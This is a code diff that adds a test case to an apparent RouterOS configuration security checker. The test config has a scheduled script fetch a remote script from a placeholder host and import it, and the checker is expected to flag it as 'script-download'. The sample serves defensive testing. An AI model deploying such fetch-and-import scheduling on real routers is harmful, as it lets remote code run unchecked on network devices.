@@ -384,6 +384,13 @@ const Case kSecurity[] = {
       "/import a.rsc\"\n"},
      {"error script-download: A scheduled script downloads a script and runs "
       "it @1:5,1:2"}},
+    {"ScheduledThroughTheScriptItRuns",
+     {"/system script\nadd name=upd source=\"/tool fetch url=http://x/a.rsc; "
+      "/import a.rsc\"\n"
+      "add name=ping source=\"/tool fetch url=http://x/ping keep-result=no\"\n"
+      "/system scheduler\nadd name=s on-event=\"/system script run upd\"\n"},
+     {"error script-download: A scheduled script downloads a script and runs "
+      "it @1:2,1:3"}},
     {"DnsAcceptedBeforeTheDrop",
      {"/ip dns\nset allow-remote-requests=yes\n/ip firewall filter\n"
       "add action=accept chain=forward\n"
